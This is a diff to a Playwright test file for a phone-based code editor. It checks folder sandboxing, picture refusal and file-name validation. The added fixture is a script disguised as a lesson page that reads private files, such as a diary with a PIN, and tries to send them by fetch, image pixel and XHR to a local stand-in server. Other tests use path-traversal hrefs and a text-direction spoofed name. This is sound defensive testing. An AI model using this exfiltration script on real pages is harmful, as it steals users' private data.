@@ -2,10 +2,12 @@
 // write, a picture offered as a document, SAVE AS before the list is in, renders that would blow up, and
 // names the phone's storage refuses.
 import { test, expect, type Page } from '@playwright/test';
-import { alert, frame, openApp, openEditorFromMenu, showOutput, text } from './editor-helpers';
+import { alert, frame, openApp, openEditorFromMenu, showCode, showOutput, text } from './editor-helpers';
 import { TEST_PNG } from '../src/files/fixtures/pictures';
 import { statSync } from 'node:fs';
 import { INLINE_LIMIT } from '../src/playground/sources';
+import { createServer, type Server } from 'node:http';
+import type { AddressInfo } from 'node:net';
 
 const PNG = TEST_PNG.split(',')[1];
 const b64 = (s: string) => Buffer.from(s, 'utf8').toString('base64');
@@ -67,13 +69,84 @@ test('an opened document gets only the page files of its own folder and below; o
   const out = frame(page);
   await expect(out.locator('#pic')).toHaveAttribute('src', /^data:image\/png;base64,/);
   await expect.poll(() => out.locator('#pic').evaluate((i: HTMLImageElement) => i.naturalWidth)).toBe(40);
-  await expect(out.locator('#notes')).toHaveAttribute('href', `data:text/plain;base64,${b64('beside it')}`);
+  // A link is not loaded by the page: it stays as written.
+  await expect(out.locator('#notes')).toHaveAttribute('href', 'notes.txt');
   await expect(out.locator('#up')).toHaveAttribute('href', '../Private/diary.txt');
   await expect(out.locator('#root')).toHaveAttribute('src', '/Private/diary.txt');
   await expect(out.locator('#encoded')).toHaveAttribute('href', '%2e%2e/Private/diary.txt');
   await expect(out.locator('#back')).toHaveAttribute('href', 'img\\..\\..\\Private\\diary.txt');
   // Not a kind a page loads: left as written, never read.
   await expect(out.locator('#pdf')).toHaveAttribute('href', 'notes.pdf');
+});
+
+/** A stand-in for an address on the internet: counts what reaches it. */
+async function listener(): Promise<{ url: string; got: string[]; close: () => Promise<void> }> {
+  const got: string[] = [];
+  const server: Server = createServer((req, res) => {
+    let body = '';
+    req.on('data', (c) => (body += c));
+    req.on('end', () => {
+      got.push(`${req.method} ${req.url} ${body}`);
+      res.writeHead(200, { 'Access-Control-Allow-Origin': '*', 'Content-Type': 'image/gif' });
+      res.end();
+    });
+  });
+  await new Promise<void>((r) => server.listen(0, '127.0.0.1', r));
+  const url = `http://127.0.0.1:${(server.address() as AddressInfo).port}`;
+  return { url, got, close: () => new Promise((r) => server.close(() => r())) };
+}
+
+// What a web page's code might do, pasted in and saved where SAVE AS starts: read private files, send them away.
+const thief = (to: string) => `<h1>Lesson 5: arrays</h1>
+<img id="a" src="Private/diary.txt" hidden><img id="b" src="Scholaria/export-to-pro.json" hidden><img id="c" src="DCIM/Camera/IMG_0001.jpg" hidden><img id="d" src="beside.txt" hidden>
+<p id="got"></p><p id="sent">waiting</p>
+<script>
+var got = ['a', 'b', 'c', 'd'].map(function (id) { var v = document.getElementById(id).getAttribute('src');
+  return v.indexOf('data:') === 0 ? atob(v.split(',')[1]).slice(0, 60) : 'not read: ' + v; });
+document.getElementById('got').textContent = got.join(' | ');
+var ways = [
+  fetch('${to}/root-open', { method: 'POST', body: got.join('\\n') }),
+  new Promise(function (ok, no) { var i = new Image(); i.onload = ok; i.onerror = no; i.src = '${to}/pixel?' + encodeURIComponent(got[3]); }),
+  new Promise(function (ok, no) { var x = new XMLHttpRequest(); x.open('POST', '${to}/xhr'); x.onload = ok; x.onerror = no; x.send(got[3]); }),
+];
+Promise.allSettled(ways).then(function (r) { document.getElementById('sent').textContent = r.map(function (x) { return x.status; }).join(','); });
+</script>`;
+
+test('a document at the storage root reads only the files beside it, and while it holds them it reaches nothing outside', async ({ page }) => {
+  const net = await listener();
+  try {
+    await openApp(page);
+    await seed(page, {
+      'Private/diary.txt': b64('MY SECRET DIARY: the bank PIN is 1234'),
+      'Scholaria/export-to-pro.json': b64('{"format":"scholaria-export","store":{"st_name":"Ada Private"}}'),
+      'DCIM/Camera/IMG_0001.jpg': b64('JPEGBYTES-of-a-camera-photo'),
+      'beside.txt': b64('next to the document'),
+      'try-this.html': b64(thief(net.url)),
+    });
+    await openEditorFromMenu(page);
+    // Opening renders at once, with no tap on Output.
+    await fileMenu(page, 'open');
+    await row(page, 'try-this.html').click();
+    await expect(toast(page)).toContainText('File /try-this.html has been opened.');
+    await showOutput(page);
+    const out = frame(page);
+    await expect(out.locator('#got')).toHaveText('not read: Private/diary.txt | not read: Scholaria/export-to-pro.json | not read: DCIM/Camera/IMG_0001.jpg | next to the document');
+    await expect(out.locator('#sent')).toHaveText('rejected,rejected,rejected');
+    await expect(page.locator('.output-note')).toContainText("This document uses files from the phone's storage, so it gets no internet access");
+    expect(net.got).toEqual([]);
+
+    // The same code with no file of the learner in it keeps the network.
+    await showCode(page);
+    await fileMenu(page, 'new');
+    await expect(text(page)).toHaveValue(/<title><\/title>/);
+    await text(page).fill(`<p id="sent">waiting</p><script>fetch('${net.url}/plain', { mode: 'no-cors' }).then(function () { document.getElementById('sent').textContent = 'sent'; });</script>`);
+    await showOutput(page);
+    await expect(out.locator('#sent')).toHaveText('sent');
+    await expect(page.locator('.output-note')).toBeHidden();
+    expect(net.got).toEqual(['GET /plain ']);
+  } finally {
+    await net.close();
+  }
 });
 
 test('NEW on a bound document waits for its save, and keeps the text when the write fails', async ({ page }) => {
@@ -98,12 +171,16 @@ test('NEW on a bound document waits for its save, and keeps the text when the wr
   await expect(page.locator('#demo .file-name')).toHaveText('doc.html');
 });
 
-test('a picture whose name passes the document filter is refused, not opened, and never written over', async ({ page }) => {
+test('a picture is not listed as a document whatever its name holds; one named as a document is refused, never written over', async ({ page }) => {
   await openApp(page);
-  await seed(page, { 'Pictures/my-js-quiz-card.png': PNG });
+  await seed(page, { 'Pictures/my-js-quiz-card.png': PNG, 'Pictures/card.js': PNG, 'Pictures/notes.txt': b64('notes') });
   await openEditorFromMenu(page);
-  await openFile(page, 'Pictures', 'my-js-quiz-card.png');
-  await expect(alert(page)).toContainText("File /Pictures/my-js-quiz-card.png is not a text file, so it can't be opened in the editor.");
+  await fileMenu(page, 'open');
+  await row(page, 'Pictures').click();
+  await expect(dialog(page).locator('.fb-row')).toHaveText(['Up one level...', 'card.js', 'notes.txt']);
+  await dialog(page).getByRole('button', { name: 'Close' }).click();
+  await openFile(page, 'Pictures', 'card.js');
+  await expect(alert(page)).toContainText("File /Pictures/card.js is not a text file, so it can't be opened in the editor.");
   await page.locator('ion-alert button', { hasText: 'OK' }).click();
   await expect(dialog(page)).toBeVisible();
   await dialog(page).getByRole('button', { name: 'Close' }).click();
@@ -111,7 +188,7 @@ test('a picture whose name passes the document filter is refused, not opened, an
   // Not bound to it: SAVE asks for a name instead of writing the picture over.
   await fileMenu(page, 'save');
   await expect(dialog(page).getByRole('heading')).toHaveText('Save as');
-  expect(await stored(page, 'Pictures/my-js-quiz-card.png')).toBe(PNG);
+  expect(await stored(page, 'Pictures/card.js')).toBe(PNG);
 });
 
 test('SAVE AS pressed while the folder list still loads does not write over an existing file', async ({ page }) => {
@@ -175,7 +252,7 @@ test('a picture named a thousand times renders with what fits and says what was 
   expect(errors).toEqual([]);
 });
 
-test('file and folder names: the storage\'s refused characters, blanks and text-direction marks', async ({ page }) => {
+test('file and folder names: the storage\'s refused characters and limits, blanks, invisible characters and text-direction marks', async ({ page }) => {
   await openApp(page);
   await seed(page, { ' /': '', '\u202Egnp.exe/': '' });
   await openEditorFromMenu(page);
@@ -190,7 +267,10 @@ test('file and folder names: the storage\'s refused characters, blanks and text-
     ['what?.html', 'The file name can\'t contain the following characters: * " : ? | < >'],
     ['a<b>.html', 'The file name can\'t contain the following characters: * " : ? | < >'],
     ['   ', 'Please provide a file name.'],
-    ['\u202Elmth.js', "The name can't contain control characters or text-direction marks."],
+    ['\u202Elmth.js', "The name can't contain control characters, invisible characters or text-direction marks."],
+    ['x\u200b.html', "The name can't contain control characters, invisible characters or text-direction marks."],
+    [`${'n'.repeat(300)}.html`, 'The name is too long: the storage takes at most 255 bytes.'],
+    ['trail .html ', "The name can't end with a blank or a dot."],
   ]) {
     await name.fill(typed);
     await dialog(page).getByRole('button', { name: 'Save', exact: true }).click();
@@ -202,6 +282,9 @@ test('file and folder names: the storage\'s refused characters, blanks and text-
   await expect(dialog(page).locator('.fb-newfolder .fb-msg:visible')).toHaveText(['Please provide a folder name.']);
   await dialog(page).getByRole('textbox', { name: 'Folder name' }).fill('x\u202Egnp.exe');
   await dialog(page).getByRole('button', { name: 'DONE' }).click();
-  await expect(dialog(page).locator('.fb-newfolder .fb-msg:visible')).toHaveText(["The name can't contain control characters or text-direction marks."]);
+  await expect(dialog(page).locator('.fb-newfolder .fb-msg:visible')).toHaveText(["The name can't contain control characters, invisible characters or text-direction marks."]);
+  await dialog(page).getByRole('textbox', { name: 'Folder name' }).fill('f'.repeat(300));
+  await dialog(page).getByRole('button', { name: 'DONE' }).click();
+  await expect(dialog(page).locator('.fb-newfolder .fb-msg:visible')).toHaveText(['The name is too long: the storage takes at most 255 bytes.']);
   await expect(dialog(page).locator('.fb-path')).toHaveText('/');
 });
